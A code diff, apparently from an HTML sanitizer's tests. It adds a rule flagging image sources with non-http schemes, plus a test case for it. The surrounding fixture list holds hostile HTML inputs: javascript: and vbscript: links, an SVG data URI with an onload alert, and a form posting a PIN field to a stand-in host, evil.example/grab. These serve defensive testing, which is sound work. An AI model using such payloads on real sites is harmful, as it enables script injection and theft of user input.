@@ -17,6 +17,7 @@ export function runnable(host: HTMLElement): string[] {
       if (['href', 'src', 'action', 'xlink:href'].includes(attr.name) && !/^(https?:\/\/|\/|\.{0,2}\/?[\w-])/i.test(attr.value.trim())) found.push(`${tag}[${attr.name}=${attr.value}]`);
       if (attr.name === 'href' && !/^https?:\/\//i.test(attr.value.trim())) found.push(`${tag}[href=${attr.value}]`);
       if (['href', 'src'].includes(attr.name) && /^\s*(javascript|data|vbscript):/i.test(attr.value)) found.push(`${tag}[${attr.name}=${attr.value}]`);
+      if (attr.name === 'src' && /^[a-z][a-z\d+.-]*:/i.test(attr.value.trim()) && !/^https?:/i.test(attr.value.trim())) found.push(`${tag}[src=${attr.value}]`);
     }
   }
   return found;
@@ -35,6 +36,7 @@ export const HOSTILE: Array<[string, string, string]> = [
   ['a vbscript: link', '<a href="vbscript:msgbox(1)">Open</a>', 'Open'],
   ['a tel: link on an image-map area', '<map name="m"><area href="tel:0800" shape="rect" coords="0,0,9,9"></map>Map', 'Map'],
   ['a mailto: link', '<a href="mailto:someone@example.com">Write</a>', 'Write'],
+  ['a picture of an unknown scheme', '<img src="x:x">Pic<img src="blob:https://x/1">', 'Pic'],
   ['a data: picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>">Pic', 'Pic'],
   ['a form with a field and a button', '<form action="https://evil.example/grab"><input name="pin"><button formaction="javascript:alert(1)">Send</button></form>Text', 'SendText'],
   ['a style tag', '<style>body{display:none}</style>Visible', 'Visible'],
